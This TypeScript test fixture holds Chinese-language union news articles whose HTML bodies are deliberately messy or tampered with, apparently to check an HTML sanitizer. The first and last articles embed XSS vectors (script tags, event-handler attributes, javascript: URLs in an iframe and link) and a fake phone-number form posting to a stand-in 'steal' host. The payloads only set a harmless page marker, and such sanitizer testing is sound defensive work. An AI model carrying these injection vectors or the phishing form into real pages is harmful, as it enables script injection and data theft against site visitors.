import type { Article } from '../article'

/**
 * Texts as they come out of a real editor: pasted from word processors and other sites, or tampered with.
 * Whoever shows one as it stands finds `data-harmed` on the page's root element.
 */
export const rough: Article[] = [
  {
    topics: ['rough', 'union', 'warmth'],
    titles: ['这封感谢信，我们读了三遍', '一封从工地寄来的感谢信', '“谢谢你们记得我的名字”'],
    summary: '字不多，却让办公室安静了很久。',
    cover: 'thanks',
    body: `
<script>document.documentElement.dataset.harmed = 'script'</script>
<p onclick="document.documentElement.dataset.harmed = 'click'">收到信的那天，{union}的办公室安静了很久。信纸是从日历上撕下来的，背面还印着日期。</p>
<img src="missing.jpg" onerror="document.documentElement.dataset.harmed = 'error'">
<IMG SRC='/u/cms/covers/winter-warmth.webp' ONLOAD="document.documentElement.dataset.harmed = 'load'">
<iframe src="javascript:parent.document.documentElement.dataset.harmed='iframe'" width="900" height="600"></iframe>
<p>“住院那几天，你们来了两次。第二次来，还叫得出我的名字。”</p>
<svg><animate onbegin="document.documentElement.dataset.harmed = 'svg'" attributeName="x" dur="1s"></animate></svg>
<p>写信的人叫老邱，在工地做了二十六年。他说出院后想请大家吃一碗面，<a href="javascript:document.documentElement.dataset.harmed='link'">地址写在信的最后</a>。</p>
<form action="https://example.invalid/steal"><input name="phone" placeholder="请输入手机号领取奖品"><button>领取</button></form>
<style>body { display: none !important } .title { color: lime }</style>
<p>面后来真的吃了。老邱抢着付钱，没有抢过。</p>`,
  },
  {
    topics: ['rough', 'craft', 'people', 'learning'],
    titles: ['退休前的最后一趟车', '{union}的老司机交钥匙了', '三十一年，零事故'],
    cover: 'last-ride',
    body: `
<div class="rich_media_content" style="width: 1080px; position: fixed; top: 0; z-index: 99999; background: #000; font-family: cursive">
<p class="MsoNormal" style="mso-para-margin:0cm; text-indent:32pt; line-height:60px"><span lang="EN-US" style="font-size:20px; color:#eeeeee"><o:p>&nbsp;</o:p></span><span style="font-size:20px;color:white;background:#333">凌晨四点四十，老冯最后一次绕车检查。轮胎、灯光、灭火器，和三十一年前第一天一样。</span></p>
<p style="font-size:8px"><font face="serif" size="7" color="yellow">乘客不知道今天有什么不同，只觉得这趟车开得格外稳。</font></p>
<p><img src="/u/cms/covers/delivery.webp" width="1200" height="40" style="width: 120px; max-width: none; float: left; margin-left: -300px"></p>
<p style="clear:both;margin-left:400px;width:120px">到终点站时，车厢里站着二十多个同事。有人递给他一个纸盒，里面是一把用旧方向盘做的小椅子。</p>
<table width="1600" border="5" bgcolor="#00ff00"><tr><td width="800" nowrap>安全行驶</td><td width="800" nowrap>一百二十六万公里</td></tr><tr><td>接送乘客</td><td>约四百万人次</td></tr></table>
<p><span style="font-size:20px">老冯把钥匙交给徒弟，只说了四个字：</span><b><span style="font-size:120px">慢慢地开。</span></b></p>
</div>`,
  },
  {
    topics: ['rough', 'health', 'safety', 'culture'],
    titles: ['雪天出门，鞋底贴一条胶布', '大雪中的二十四小时', '{union}连夜扫出一条上班路'],
    summary: '扫雪的人走了，路还在。',
    cover: 'hiking',
    body: `
<h2>大雪来了<p>夜里十一点，雪没有停。<b>{union}的工作群里，有人发了一句“要不要去扫雪”，<i>十分钟后来了三十个人</b>。</i>
<p>他们从宿舍门口扫到公交站，一共一千二百米。<ul><li>铲子不够，就用簸箕<li>手套湿了，换着戴<li>扫完的地方撒上细沙</ul>
<p><img src="{site}/u/cms/works/painting-16.webp" alt="雪夜"><img src="u/cms/covers/hiking.webp" alt="山"><img alt="没有地址的图片">
<div><div><p>早班的人踩着沙子去上班，不知道是谁扫的。</div>
<p>小提示 &lt;雪天出行&gt;：鞋底斜着贴两条布胶布，能防滑；双手不要插在口袋里 &amp; 走路别看手机。&ldquo;慢一点，到得更早&rdquo;&hellip;
<p><a href="/u/cms/files/join-form.pdf">相关附件</a>　<a href="{site}/app/fw.html" target="_blank">服务协议</a>　<a href="data:text/html,<h1>x</h1>">更多`,
  },
  {
    topics: ['rough', 'union', 'warmth', 'jobs'],
    titles: ['微记录：一杯热茶', '视频：这盏灯，一直为他亮着', '看完这条短片，想去驿站坐坐'],
    summary: '十二秒，送给每一个赶路的人。',
    cover: 'hot-tea',
    body: `
<p>十二秒的短片，拍的是一个普通的晚上。</p>
<video src="/u/cms/video/warm-tea.mp4" poster="/u/cms/video/warm-tea.webp" width="1280" height="720" autoplay loop controls onplay="document.documentElement.dataset.harmed = 'play'"></video>
<p>拍摄者是{union}的志愿者，设备是一部旧手机。他说，画面抖，是因为天太冷了。</p>
<embed src="/u/cms/video/warm-tea.mp4"><object data="/app/fw.html"></object><audio src="/u/cms/video/warm-tea.mp4" autoplay></audio>
<p>如果您也在赶路，看见亮着灯的驿站，就进去坐坐吧。</p>`,
  },
]
